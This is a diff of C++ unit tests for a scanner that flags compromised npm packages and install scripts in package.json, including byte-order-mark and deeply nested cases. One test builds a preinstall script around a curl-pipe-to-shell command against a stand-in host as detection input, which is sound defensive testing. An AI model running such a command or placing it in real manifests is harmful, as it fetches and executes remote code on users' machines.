@@ -19,8 +19,6 @@ using ::testing::ElementsAre;
 using ::testing::ElementsAreArray;
 using ::testing::IsEmpty;
 
-constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
-
 // A script that scores as machine-obfuscated and runs code.
 std::string ObfuscatedJS() {
   std::string s;
@@ -165,6 +163,37 @@ TEST_F(RulesManifestTest, PackageJSONThatDoesNotDecode) {
     EXPECT_EQ(r.CheckPackageJSON(root_).size(), c.found) << c.name;
   }
   EXPECT_EQ(r.FilesChecked, static_cast<int64_t>(cases.size()));
+}
+
+// npm reads a manifest with a byte-order mark and any nesting: so does the rule, and a deep
+// member beside the payload hides nothing.
+TEST_F(RulesManifestTest, PackageJSONAsNpmReadsIt) {
+  const std::string payload =
+      R"("dependencies": {"zq-pkg": "1.0.1"}, "scripts": {"preinstall": ")" + std::string(kCurlSh) +
+      R"("})";
+  const std::string deep = std::string(10001, '[') + std::string(10001, ']');
+  struct Case {
+    std::string name, text;
+  };
+  const std::vector<Case> cases = {
+      {"byte-order mark", "\xEF\xBB\xBF{" + payload + "}"},
+      {"a member 10,001 deep", R"({"x": )" + deep + ", " + payload + "}"},
+      {"a dependency value 10,001 deep",
+       R"({"devDependencies": {"zq-any": )" + deep + "}, " + payload + "}"},
+  };
+  Repo r = Make();
+  for (const auto& c : cases) {
+    Write("package.json", c.text);
+    const auto got = r.CheckPackageJSON(root_);
+    std::vector<std::string> summary = Summary(got);
+    if (c.name == "a dependency value 10,001 deep") {
+      EXPECT_EQ(summary.front(), "CRITICAL Compromised npm package: zq-any@<nested>");
+      summary.erase(summary.begin());
+    }
+    EXPECT_THAT(summary, ElementsAre("CRITICAL Compromised npm package: zq-pkg@1.0.1",
+                                     "CRITICAL preinstall script downloads and runs code"))
+        << c.name;
+  }
 }
 
 TEST_F(RulesManifestTest, InstallScripts) {
@@ -562,7 +591,8 @@ TEST(RulesManifestBench, DISABLED_CleanTree) {
     }
   };
   // Every folder of the tree, as a project root would be scanned.
-  r.walkDirs(bench, [&](const std::string& dir, const std::vector<base::fs::DirEntry>&) {
+  r.walkDirs(bench, [&](const WalkFolder& folder) {
+    const std::string& dir = folder.Path;
     ++folders;
     check(r.CheckWormFiles(dir));
     check(r.CheckPackageJSON(dir));
